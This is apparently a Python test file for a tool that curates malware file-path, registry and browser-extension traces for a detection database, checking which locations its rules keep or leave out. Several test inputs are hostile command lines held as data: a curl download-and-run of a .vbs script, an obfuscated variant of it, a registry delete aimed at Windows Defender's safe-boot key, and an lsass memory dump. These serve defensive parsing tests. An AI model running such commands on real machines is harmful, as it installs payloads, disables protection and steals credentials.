"""The curation rules of tools/curate_traces.py as tables of cases: what each rule leaves out,
what it turns into records, and how sources meet."""

import sys
import unittest
from pathlib import Path

REPO = Path(__file__).resolve().parents[2]
sys.path.insert(0, str(REPO / "tools"))

import curate_traces as ct  # noqa: E402


def outcome(function, *args):
    """The result of a rule, or "left out: <rule>"."""
    try:
        return function(*args)
    except ct.LeftOut as reason:
        return f"left out: {reason}"


def extension_row(**fields):
    row = {"EXTID": "a" * 32, "EXTID-NAME": "Some Coupon Helper", "THREAT-TYPE": "adware",
           "OWNERSHIP-TRANSFER": "0", "TPCI-IDENTITY": "", "TPCI-VERIFY": "2", "NOTES": "",
           "CONFIRM-MAL": "1", "TPCI-BEHAVIORAL": "", "SOURCE": "", "ARTICLE": "",
           "BROWSER": "chrome", "TPCI-STORE-NAME": ""}
    row.update(fields)
    return row


class FileLocations(unittest.TestCase):
    CASES = [
        # (location as the source gives it, "contains" fragment, expected)
        (r"%APPDATA%\Control\Control.js", False, r"appdata+\Control\Control.js"),
        (r"%LocalAppData%\Config\qt.exe", False, r"localappdata+\Config\qt.exe"),
        (r"%windir%\\Help\\intel.chm", False, r"systemroot+\Help\intel.chm"),
        (r"%WINDIR%\system32\mscorscvs.exe", False, r"systemroot+\system32\mscorscvs.exe"),
        (r"%USERPROFILE%\AppData\Roaming\Sessions\SMInit.exe", False,
         r"appdata+\Sessions\SMInit.exe"),
        (r"C:\Users\admin\AppData\Local\Temp\a1.exe", False, r"temp+\a1.exe"),
        (r"C:\Documents and Settings\bob\Application Data\x1.dll", False, r"appdata+\x1.dll"),
        (r"AppData\Local\Temp\notepad1.exe", True, r"temp+\notepad1.exe"),
        # Left out.
        ("/etc/cron.hourly/cron.sh", False, "left out: not a Windows path"),
        ("/Library/LaunchAgents/com.x.plist", False, "left out: not a Windows path"),
        ("svcfilter.dll", False, "left out: bare file name"),
        (r"C:\Users\dev\source\repos\Loader\Release\Loader.pdb", False, "left out: build path"),
        (r"D:\Work\implant\x.exe", False, "left out: build path or another drive"),
        (r"%WINDIR%\System32\svchost.exe", False,
         "left out: imitates a file of Windows in a system folder"),
        (r"%WINDIR%\SysWOW64\drivers\Rundll32.exe", False,
         "left out: imitates a file of Windows in a system folder"),
        (r"%APPDATA%\Spotify\Spotify.exe", False,
         "left out: inside a folder of Windows or mainstream software"),
        (r"%ProgramFiles(X86)%\Adobe\Acrobat Reader DC\Reader\Update\armsvc.exe", False,
         "left out: inside a folder of Windows or mainstream software"),
        (r"%LocalAppData%\%RAND%\NvSmartMax.dll", False,
         "left out: not concrete (placeholder, wildcard or folder)"),
        (r"%ProgramFiles%\testabc123\ ", False,
         "left out: not concrete (placeholder, wildcard or folder)"),
        (r"%PUBLIC%\doc.exe", False, "left out: no location token for the folder"),
        (r"C:\Users\Public\doc.exe", False, "left out: no location token for the folder"),
        (r"Messenger\BIN\msmsgs.exe", True, "left out: fragment, not a full location"),
        (r"%APPDATA%\Привет\x.exe", False, "left out: not representable in Windows-1252"),
        (r"%TEMP%\readme.txt", False, "left out: generic file name"),
        # The common folders: no token of the scanner names them.
        (r"C:\ProgramData\DRM\CLR\CLR.exe", False,
         "left out: a folder the scanner's location tokens do not name"),
        (r"\All Users\Application Data\libssp-0.dll", True,
         "left out: a folder the scanner's location tokens do not name"),
        # Generic names in shared folders; the same names in a family's own folder are kept.
        (r"C:\Windows\Temp\cache.txt", False, "left out: a generic name in a shared folder"),
        (r"%windir%\Temp\syslog", False, "left out: a generic name in a shared folder"),
        (r"%TEMP%\~log", False, "left out: a generic name in a shared folder"),
        (r"%TEMP%\notepad.exe", False, "left out: a generic name in a shared folder"),
        (r"%WINDIR%\System32\spool\prtprocs\x64\banner.bmp", False,
         "left out: a generic name in a shared folder"),
        (r"%APPDATA%\Temp.NET\list.dat", False, r"appdata+\Temp.NET\list.dat"),
        (r"%TEMP%\notepad1.exe", False, r"temp+\notepad1.exe"),
        # Libraries and programs that legitimate setups install there.
        (r"%WINDIR%\System32\oci.dll", False,
         "left out: the name of a library or program that legitimate setups install"),
        (r"C:\windows\temp\hpqhvind.exe", False,
         "left out: the name of a library or program that legitimate setups install"),
        (r"%SystemRoot%\System32\msvcp140.dll", False,
         "left out: the name of a library or program that legitimate setups install"),
        # Temporary-file names of OLE, Office, Indy, installers and archivers.
        (r"%TEMP%\~DF1E06.tmp", False,
         "left out: a temporary-file name that legitimate software makes"),
        (r"%TEMP%\Indy0037C632.tmp", False,
         "left out: a temporary-file name that legitimate software makes"),
        (r"%TEMP%\KB943729.log", False,
         "left out: a temporary-file name that legitimate software makes"),
        (r"%windir%\Temp\dd_vcredist", False,
         "left out: a temporary-file name that legitimate software makes"),
        (r"%TEMP%\7zOC35416EE\Quiz1.exe", False,
         "left out: a temporary-file name that legitimate software makes"),
        (r"C:\Windows\Temp\AAD30E0F.tmp", False,
         "left out: a temporary-file name that legitimate software makes"),
        (r"%TEMP%\CVRG72B5.tmp.cvr", False, r"temp+\CVRG72B5.tmp.cvr"),  # not Office's hex form
        # Names made afresh on every infection.
        (r"%TEMP%\fl637136486220077590.data", False, "left out: a per-infection random name"),
        (r"C:\Windows\Temp\934F.ps1", False, "left out: a per-infection random name"),
        (r"C:\Users\a\AppData\Local\Temp\XKNqbpzl.txt", False,
         "left out: a per-infection random name"),
        (r"%windir%\Temp\xpsrchvw.ps1", False, r"systemroot+\Temp\xpsrchvw.ps1"),
        # Windows' own files wherever they live below the Windows folder.
        (r"%SystemRoot%\NTDS\Ntds.dit", False,
         "left out: imitates a file of Windows in a system folder"),
        (r"C:\Windows\System32\Drivers\etc\hosts", False,
         "left out: imitates a file of Windows in a system folder"),
    ]

    def test_cases(self):
        for raw, fragment, expected in self.CASES:
            with self.subTest(raw=raw):
                self.assertEqual(outcome(ct.to_token_path, raw, fragment), expected)

    def test_a_path_with_windows_1252_letters_is_kept_unchanged(self):
        self.assertEqual(ct.to_token_path(r"%APPDATA%\Café\ré.exe"), r"appdata+\Café\ré.exe")


class RegistryLocations(unittest.TestCase):
    KEYS = [
        (r"HKLM\SYSTEM\ControlSet001\services\CsPower",
         ("key", "HKEY_LOCAL_MACHINE", r"\SYSTEM\CurrentControlSet\services\CsPower")),
        (r"HKCU\Software\EpicNet Inc.\CloudNet\\",
         ("key", "HKEY_CURRENT_USER", r"\Software\EpicNet Inc.\CloudNet")),
        (r"HKEY_LOCAL_MACHINE\SOFTWARE\WOW6432Node\App\AppX1",
         ("key", "HKEY_LOCAL_MACHINE", r"\SOFTWARE\App\AppX1")),
        (r"HKCU\Software\Classes\CLSID\{49cbb1c7-97d1-485a-9ec1-a26065633066}",
         ("key", "HKEY_CURRENT_USER",
          r"\Software\Classes\CLSID\{49CBB1C7-97D1-485A-9EC1-A26065633066}")),
        (r"HKLM\Software\Microsoft\Windows\CurrentVersion\Run\BirthdayReminder",
         ("value", "HKEY_LOCAL_MACHINE", r"\Software\Microsoft\Windows\CurrentVersion\Run",
          "BirthdayReminder")),
        (r"HKLM\SYSTEM\CurrentControlSet\Services\Spooler", "left out: a service of Windows"),
        (r"HKLM\SOFTWARE\Microsoft\Windows\CurrentVersion\Run",
         "left out: a key of Windows or mainstream software"),
        (r"HKCU\Software\Google\Chrome", "left out: a key of Windows or mainstream software"),
        (r"HKLM\SYSTEM\CurrentControlSet\Control\Print\Monitors\X",
         "left out: a key outside the known malware-owned places"),
        (r"HKLM\SOFTWARE\Classes\CLSID\{84DA0A92-25E0-11D3-B9F7-00C04F4C8F5D}",
         "left out: a key of Windows or mainstream software"),
        (r"HKU\S-1-5-21-1-2-3-1001\Software\Evil", "left out: a particular user's hive"),
        (r"(HKLM|HKCU)\Software\X", "left out: field separator or control character"),
        (r"Software\Microsoft\ShipTr", "left out: no registry root"),
        (r"HKCU\Software\%USER_NAME%", "left out: not concrete (placeholder, wildcard or folder)"),
        (r"HKCU\Software\Microsof\Windows", "left out: a misspelt key of Windows or mainstream "
                                              "software (the source's typo)"),
        (r"HKLM\Software\NFC", "left out: a vendor key with a generic name"),
        (r"HKLM\SOFTWARE\App\AppX70162486c7554f7f80f481985d67586d\Application",
         ("key", "HKEY_LOCAL_MACHINE",
          r"\SOFTWARE\App\AppX70162486c7554f7f80f481985d67586d\Application")),
        (r"HKLM\SOFTWARE\Microsoft\ Windows\CurrentVersion", "left out: malformed registry path"),
        (r"HKCU\Software\Classes\lnkfile\CurVer",
         ("key", "HKEY_CURRENT_USER", r"\Software\Classes\lnkfile\CurVer")),
    ]
    VALUES = [
        (r"HKCU\Software\Microsoft\Windows\CurrentVersion\Run", "evilupd",
         ("HKEY_CURRENT_USER", r"\Software\Microsoft\Windows\CurrentVersion\Run", "evilupd")),
        (r"HKEY_LOCAL_MACHINE\software\microsoft\drm", "1Extylc8fC5X1PL",
         ("HKEY_LOCAL_MACHINE", r"\software\microsoft\drm", "1Extylc8fC5X1PL")),
        (r"HKCU\Software\Microsoft\Windows\CurrentVersion\Run", "OneDrive",
         "left out: an autostart value of Windows or mainstream software"),
        (r"HKLM\SOFTWARE\Microsoft\Windows NT\CurrentVersion\Winlogon", "Shell",
         "left out: a value of a Windows setting"),
        (r"HKCU\Control Panel\Cursors", "AppStarting", "left out: a value of a Windows setting"),
        (r"HKCU\Software\X", "", "left out: default value"),
        (r"HKCU\Software\Microsoft\Windows\CurrentVersion\Run", "update",
         "left out: a generic autostart value name"),
        (r"HKCU\Software\Microsoft\Windows\CurrentVersion\RunOnce", "@RANDOM@",
         "left out: not concrete (placeholder, wildcard or folder)"),
    ]

    def test_keys(self):
        for raw, expected in self.KEYS:
            with self.subTest(raw=raw):
                self.assertEqual(outcome(ct.key_location, raw), expected)

    def test_values(self):
        for key, value, expected in self.VALUES:
            with self.subTest(key=key, value=value):
                self.assertEqual(outcome(ct.value_location, key, value), expected)

    def test_services_and_tasks(self):
        self.assertEqual(outcome(ct.service_location, "wlanmgr"),
                         ("HKEY_LOCAL_MACHINE", r"\SYSTEM\CurrentControlSet\Services\wlanmgr"))
        self.assertEqual(outcome(ct.service_location, "WinDefend"),
                         "left out: a service of Windows")
        self.assertEqual(outcome(ct.task_location, "GoogleUpdateTask"),
                         "left out: a task of Windows or mainstream software")
        self.assertEqual(outcome(ct.task_location, r"\Microsoft\Windows\Defrag\ScheduledDefrag"),
                         "left out: a task of Windows or mainstream software")


class BrowserExtensions(unittest.TestCase):
    def test_rows_left_out(self):
        cases = [
            (dict(OWNERSHIP_TRANSFER="1"), "sold or hijacked"),
            (dict(THREAT_TYPE="data-theft,click-fraud,ownership-transfer"), "sold or hijacked"),
            (dict(TPCI_IDENTITY="remediated", TPCI_VERIFY="4"), "sold or hijacked"),
            (dict(NOTES="Part of Dec 2024 Cyberhaven supply chain campaign."), "sold or hijacked"),
            (dict(CONFIRM_MAL="0"), "not confirmed malicious"),
            (dict(TPCI_BEHAVIORAL="clean"), "analysed clean"),
        ]
        for fields, rule in cases:
            with self.subTest(fields=fields):
                row = extension_row(**{k.replace("_", "-"): v for k, v in fields.items()})
                self.assertIn(rule, outcome(ct.chrome_mal_ids_row, row))

    def test_family_names(self):
        cases = [
            (extension_row(), "Adware.BrowserExtension.SomeCouponHelper"),
            (extension_row(NOTES="DBX Tecnologia / Grupo OPT WhatsApp automation campaign"),
             "Adware.BrowserExtension.DBXWhatsApp"),
            (extension_row(**{"THREAT-TYPE": "credential-theft,session-hijack"}),
             "Trojan.BrowserExtension.SomeCouponHelper"),
            (extension_row(**{"EXTID-NAME": "“Nyoogle – Custom Logo for Google”"}),
             "Adware.BrowserExtension.NyoogleCustomLogoForGoogle"),
            (extension_row(**{"EXTID-NAME": "Éclair Bénéfice"}),
             "Adware.BrowserExtension.EclairBenefice"),
            # Nothing of the name fits Windows-1252 letters: the report's campaign, else generic.
            (extension_row(**{"EXTID-NAME": "翻译助手"}), "Adware.BrowserExtension.Generic"),
            (extension_row(**{"EXTID-NAME": "UNKNOWN",
                              "SOURCE": "https://awakesecurity.com/GalComm-Appendix-B.txt"}),
             "Adware.BrowserExtension.GalComm"),
        ]
        for row, family in cases:
            with self.subTest(name=row["EXTID-NAME"], notes=row["NOTES"]):
                self.assertEqual(ct.chrome_mal_ids_row(row)[0], family)

    def test_keys_per_browser(self):
        ext_id = "b" * 32
        chrome = ct.Candidate("palant-list", "Adware.BrowserExtension.X", "extension", ext_id)
        self.assertEqual(ct.records_of(chrome, {})[1], [
            rf"HKEY_LOCAL_MACHINE|\SOFTWARE\Google\Chrome\Extensions\{ext_id}|",
            rf"HKEY_CURRENT_USER|\Software\Google\Chrome\Extensions\{ext_id}|",
            rf"HKEY_LOCAL_MACHINE|\SOFTWARE\Microsoft\Edge\Extensions\{ext_id}|",
            rf"HKEY_CURRENT_USER|\Software\Microsoft\Edge\Extensions\{ext_id}|",
        ])
        edge = ct.Candidate("chrome-mal-ids", "Adware.BrowserExtension.X", "extension", ext_id,
                            browsers=("edge",))
        self.assertEqual(len(ct.records_of(edge, {})[1]), 2)

    def test_ids_left_out(self):
        cases = [
            ("mhjfbmdgcfjbbpaeojofohoefgiehjai", {}, "the browser's own extension"),
            ("kgmlodoegkmpfkbepkfhgeldido", {}, "not an extension ID"),
            ("c" * 32, {"c" * 32: "legitimate extension, sold or hijacked, bad only in some "
                                  "versions"}, "sold or hijacked"),
        ]
        for ext_id, withdrawn, rule in cases:
            with self.subTest(ext_id=ext_id):
                candidate = ct.Candidate("sentry", "Adware.BrowserExtension.Generic",
                                         "extension", ext_id)
                self.assertIn(rule, outcome(ct.records_of, candidate, withdrawn))


class ExtensionEvidence(unittest.TestCase):
    def candidate(self, source, ext_id, evidence):
        return ct.Candidate(source, "Adware.BrowserExtension.X", "extension", ext_id,
                            evidence=evidence)

    def test_an_id_needs_a_write_up_or_two_independent_lists(self):
        ids = {name: name[0] * 32 for name in ("aw", "bs", "cg", "dw")}
        candidates = [
            self.candidate("palant-list", ids["aw"], "write-up"),
            self.candidate("sentry", ids["aw"], "sentry"),
            # The sentry list and a row imported from it are one source, not two.
            self.candidate("sentry", ids["bs"], "sentry"),
            self.candidate("chrome-mal-ids", ids["bs"], "sentry"),
            self.candidate("sentry", ids["cg"], "sentry"),
            self.candidate("chrome-mal-ids", ids["cg"], "gnyman"),
            # A write-up does not bring back what another rule left out.
            self.candidate("chrome-mal-ids", ids["dw"], "write-up"),
        ]
        withdrawn = {ids["dw"]: ct.SOLD_RULE}
        counts = ct.judge_extension_evidence(candidates, withdrawn)
        self.assertEqual(withdrawn, {ids["bs"]: ct.ONE_LIST_RULE, ids["dw"]: ct.SOLD_RULE})
        self.assertEqual(counts["kept: a named campaign or an analyst's write-up"], 1)
        self.assertEqual(counts["kept: two independent lists"], 1)
        self.assertEqual(counts[f"left out: {ct.ONE_LIST_RULE}"], 1)

    def test_what_a_row_rests_on(self):
        sentry = "https://github.com/toborrm9/malicious_extension_sentry"
        cases = [
            (dict(SOURCE=sentry, ARTICLE=sentry, NOTES="Stage 5A static analysis confirmed "
                  "malicious behavior (risk_level=malicious, score=152)."), "sentry"),
            (dict(SOURCE=sentry, NOTES="YowGames cursor farm. Install tracking."), "write-up"),
            (dict(SOURCE="https://github.com/gnyman/chromium-mal-ids"), "gnyman"),
            (dict(SOURCE="https://secureannex.com/blog/some-analysis/"), "write-up"),
            (dict(SOURCE="", ARTICLE="https://www.zdnet.com/article/x/"), "write-up"),
            (dict(SOURCE="", ARTICLE=""), "chrome-mal-ids"),
        ]
        for fields, evidence in cases:
            with self.subTest(fields=fields):
                row = extension_row(**fields)
                self.assertEqual(ct.row_evidence(row), evidence)

    def test_a_sold_extension_is_left_out_under_every_id_and_browser(self):
        rows = [
            # Flagged for Chrome; the Edge store's listing of the same extension is not.
            extension_row(EXTID="a" * 32,
                          **{"EXTID-NAME": "Volume Max", "OWNERSHIP-TRANSFER": "1"}),
            extension_row(EXTID="b" * 32, BROWSER="edge", **{"EXTID-NAME": "“Volume Max”"}),
            # A campaign of sold extensions: one row flagged, the others not.
            extension_row(EXTID="c" * 32, NOTES="RedDirection campaign (Koi Security).",
                          **{"OWNERSHIP-TRANSFER": "1"}),
            extension_row(EXTID="d" * 32, BROWSER="edge", NOTES="RedDirection / Koi campaign."),
            # No list flags it; the tool's own list of sold extensions does.
            extension_row(EXTID="klbibkeccnjlkjkiokjodocebajanakg",
                          **{"EXTID-NAME": "The Great Suspender"}),
            extension_row(EXTID="e" * 32, **{"EXTID-NAME": "An Adware Clone"}),
        ]
        withdrawn = {}
        kept = [c.location for c in ct.chrome_mal_ids_candidates(rows, withdrawn)
                if c.kind == "extension"]
        self.assertEqual(kept, ["e" * 32])
        self.assertEqual(set(withdrawn), {r["EXTID"] for r in rows[:5]})
        self.assertTrue(all(rule == ct.SOLD_RULE for rule in withdrawn.values()))
        # The other lists respect it.
        sentry = ct.Candidate("sentry", "Adware.BrowserExtension.Generic", "extension", "b" * 32)
        self.assertIn("sold or hijacked", outcome(ct.records_of, sentry, withdrawn))


class RecordsThatCannotMatch(unittest.TestCase):
    def test_folders_backups_and_subkeys_are_not_shipped_as_files_or_values(self):
        cases = [
            # A write-up's heading says what its items are.
            (ct.adoc_candidate("Trojan.E", "Base directory for the collected data",
                               r"%windir%\Temp\NPCSJDLFSD"),
             "left out: a folder (the trace probe opens files only)"),
            (ct.adoc_candidate("Trojan.E", "Backed up clean null.sys or beep.sys driver path",
                               r"%windir%\Help\intel.chm"),
             "left out: a saved copy of what the family replaced (the only clean copy)"),
            (ct.adoc_candidate("Trojan.E", "Encrypted user-mode payloads files",
                               r"%windir%\Temp\vmmmlog"),
             ("file", [r"systemroot+\Temp\vmmmlog"])),
            # A folder a source lists among its file names.
            (ct.Candidate("eset", "Trojan.R", "file", r"%ALLUSERSPROFILE%\MediaCache"),
             "left out: a folder (the trace probe opens files only)"),
            # A subkey given as a value becomes the key, which the key rules then judge.
            (ct.Candidate("eset", "Trojan.I", "value",
                          r"HKEY_CURRENT_USER\SOFTWARE\Classes\lnkfile", value="Curver"),
             ("registry key", [r"HKEY_CURRENT_USER|\SOFTWARE\Classes\lnkfile\Curver|"])),
            (ct.Candidate("eset", "Trojan.I", "value",
                          r"HKEY_CURRENT_USER\SOFTWARE\Classes\.zeros\shell\open",
                          value="command"),
             "left out: a key of Windows or mainstream software"),
            # A registry path that may end in a key or a value: only the forms that match
            # either way.
            (ct.Candidate("unit42", "Trojan.Z", "regpath",
                          r"HKCU\Software\Zeppelin\Keys\Public Key"),
             ("registry key", [r"HKEY_CURRENT_USER|\Software\Zeppelin|"])),
            (ct.Candidate("unit42", "Trojan.Z", "regpath",
                          r"HKLM\System\CurrentControlSet\Services\evilsvc\Parameters\Dll"),
             ("registry key",
              [r"HKEY_LOCAL_MACHINE|\System\CurrentControlSet\Services\evilsvc|"])),
            (ct.Candidate("unit42", "Trojan.Z", "regpath",
                          r"HKCU\Console\QuickEdit"),
             "left out: a registry path that may be a key or a value"),
        ]
        for candidate, expected in cases:
            with self.subTest(location=candidate.location):
                self.assertEqual(outcome(ct.records_of, candidate, {}), expected)

    def test_a_heuristic_list_name_without_extension_may_be_a_folder(self):
        row = {"kind": "file", "location": r"%temp%\TrendMicroUpdate",
               "context_family_or_report": "ECCENTRICBANDWAGON", "source_file": "x.jsonl"}
        self.assertEqual(ct.extracted_candidates("mitre-attack", row, "X").value,
                         "a folder (the trace probe opens files only)")


class NewSources(unittest.TestCase):
    def test_only_what_the_software_creates_is_its_trace(self):
        cases = [
            ("[X] drops a copy of itself to `%TEMP%\\svjhost.exe` and runs it.",
             r"%TEMP%\svjhost.exe", True),
            ("[X] has created a service named `Y` at `HKLM\\SYSTEM\\CurrentControlSet\\"
             "Services\\DeviceSync\\`.",
             r"HKLM\SYSTEM\CurrentControlSet\Services\DeviceSync", True),
            ("[X] reads the MachineGuid from `HKLM\\SOFTWARE\\Microsoft\\Cryptography`.",
             r"HKLM\SOFTWARE\Microsoft\Cryptography", False),
            ("[X] writes logs. It steals cookies from `%APPDATA%\\Mozilla\\x.sqlite`.",
             r"%APPDATA%\Mozilla\x.sqlite", False),
            ("[X] drops files.", r"%TEMP%\other.exe", None),
        ]
        for text, location, created in cases:
            with self.subTest(location=location):
                self.assertEqual(ct.creates_location(text.replace("\\\\", "\\"), location),
                                 created)

    def test_from_command_lines_only_what_they_write(self):
        cases = [
            ("cmd.exe /c copy %WINDIR%\\temp\\a.7z C:\\inetpub\\wwwroot\\11\\11.zip",
             [r"C:\inetpub\wwwroot\11\11.zip"]),
            ("reg add 'hkcu\\software\\x' /v 'Shell' "
             "/d 'explorer.exe %LOCALAPPDATA%\\S\\s02.exe' -f",
             [r"%LOCALAPPDATA%\S\s02.exe"]),
            ("curl -s http://x/y -o %temp%\\a.vbs & start %temp%\\a.vbs", [r"%temp%\a.vbs"]),
            # The 9s go at run time (%c:9=%): the written name is not the one in the text.
            ("set c=cu9rl -o %temp%\\2m.v9bs & call %c:9=%", []),
            ("arp -a", []),
        ]
        for command, paths in cases:
            with self.subTest(command=command):
                self.assertEqual(ct.written_paths(command), paths)

    def test_heuristic_rows_are_judged_by_report(self):
        def row(location, context, kind="file"):
            return {"kind": kind, "location": location, "context_family_or_report": context,
                    "source_file": context}
        cases = [
            (row(r"C:\ProgramData\aBTxr.pdf", "iocs/TA551_2020-12-09-TA551-IOCs-for-IcedID.txt"),
             "Trojan.X", "a per-infection random name"),
            (row(r"C:\Windows\Temp\nb.exe", "Talks_Threat_Sighting_Operation_Wocao.yml"),
             "Trojan.X", "attacker tools and system binaries, not a family's traces"),
            (row(r"c:\windows\temp\procdump64 -accepteula -ma lsass.exe", "a.json [A]"),
             "Trojan.X", "a command line, not a location"),
            (row(r"HKCU\Software\Zeppelin\Keys\Public Key", "iocs/Zeppelin_IOCs.text", "reg"),
             "Trojan.X", ""),
        ]
        for r, family, rule in cases:
            with self.subTest(location=r["location"]):
                candidate = ct.extracted_candidates("unit42", r, "X")
                self.assertEqual(candidate.family if not rule else candidate.value,
                                 family if not rule else rule)


class CurationDate(unittest.TestCase):
    def test_the_date_is_checked_against_the_data(self):
        import tempfile
        with tempfile.TemporaryDirectory() as work:
            datasets = Path(work)
            (datasets / "browser-extensions").mkdir()
            (datasets / "browser-extensions" / "chrome-mal-ids-meta.csv").write_text(
                '"EXTID","DATE-ADD"\n"a","2026-05-28"\n', encoding="utf-8")
            ct.check_curation_date("2026-05-28 00:00:00", datasets)
            for date in ("2026-05-27 23:59:59", "2026-13-01 00:00:00", "2026-06-01"):
                with self.subTest(date=date), self.assertRaises(SystemExit):
                    ct.check_curation_date(date, datasets)

    def test_the_shipped_database_carries_its_curation_date(self):
        lines = (REPO / "resources" / "traces.txt").read_text(encoding="utf-8").splitlines()
        dated = [line for line in lines if line.startswith(ct.CURATED_PREFIX)]
        self.assertEqual(dated, [ct.CURATED_PREFIX + ct.CURATION_DATE])
        self.assertRegex(ct.CURATION_DATE, ct.CURATION_DATE_RE)


class Sources(unittest.TestCase):
    def test_the_same_location_from_two_sources_is_shipped_once(self):
        ext_id = "d" * 32
        path = r"%APPDATA%\Evil\e.exe"
        result = ct.curate([
            ct.Candidate("sentry", "Adware.BrowserExtension.Generic", "extension", ext_id),
            ct.Candidate("chrome-mal-ids", "Adware.BrowserExtension.Named", "extension", ext_id),
            ct.Candidate("fireeye", "Trojan.B", "file", r"C:\Users\x\AppData\Roaming\Evil\E.EXE"),
            ct.Candidate("eset", "Trojan.A", "file", path),
        ])
        self.assertEqual(sorted(result.records), ["Adware.BrowserExtension.Named", "Trojan.A"])
        self.assertEqual(len(result.records["Adware.BrowserExtension.Named"]), 4)
        self.assertEqual(result.records["Trojan.A"], [r"6|Trojan.A|appdata+\Evil\e.exe"])
        self.assertEqual(result.left_out["same location already shipped"], 5)

    def test_write_up_items(self):
        text = "\n".join([
            r"- `%APPDATA%\Sun\Javar\x.exe`",
            r"- `reg delete HKLM\SYSTEM\CurrentControlSet\Control\Safeboot\Network\WinDefend /f`",
            r"[HKEY_CURRENT_USER\Software\Classes\CLSID\{A7F7DE86-C5BF-4239-A220-BF7523F5501E}]",
            r"%LOCALAPPDATA%\Microsoft\Mediia (stores C&C address)",
            r"or %windir%\Temp\NPCSJDLFSD",
            r"The dropper writes itself to disk and runs.",
        ])
        self.assertEqual([item for _, item in ct.adoc_items(text)], [
            r"%APPDATA%\Sun\Javar\x.exe",
            r"HKEY_CURRENT_USER\Software\Classes\CLSID\{A7F7DE86-C5BF-4239-A220-BF7523F5501E}",
            r"%LOCALAPPDATA%\Microsoft\Mediia",
            r"%windir%\Temp\NPCSJDLFSD",
        ])

    def test_records_the_packer_or_the_scanner_could_not_hold_are_refused(self):
        cases = [
            ("6|A|appdata+\\" + "x" * 260, "longer than 259 characters"),
            ("6|A|appdata+\\Ā.exe", "not representable in Windows-1252"),
            ("6|A|nosuchtoken+\\x.exe", "path is not token+\\relative path"),
            ("7|A|HKLM|\\Software\\X|", "unknown root"),
            ("7|A|HKEY_CURRENT_USER|\\Software\\{abc}|", "GUID not in upper-case braced form"),
            ("6|A|appdata+\\€uro.exe", None),
        ]
        for record, problem in cases:
            with self.subTest(record=record[:40]):
                self.assertEqual(ct.record_problem(record), problem)


@unittest.skipUnless((ct.DEFAULT_DATASETS / "README.md").exists(), "data sets not present")
class Regeneration(unittest.TestCase):
    def test_the_committed_database_is_what_the_tool_makes(self):
        import subprocess
        import tempfile
        with tempfile.TemporaryDirectory() as work:
            output = Path(work) / "traces.txt"
            subprocess.run([sys.executable, str(REPO / "tools" / "curate_traces.py"),
                            "--output", str(output)], check=True, capture_output=True)
            self.assertEqual(output.read_text(encoding="utf-8"),
                             (REPO / "resources" / "traces.txt").read_text(encoding="utf-8"))


if __name__ == "__main__":
    unittest.main()
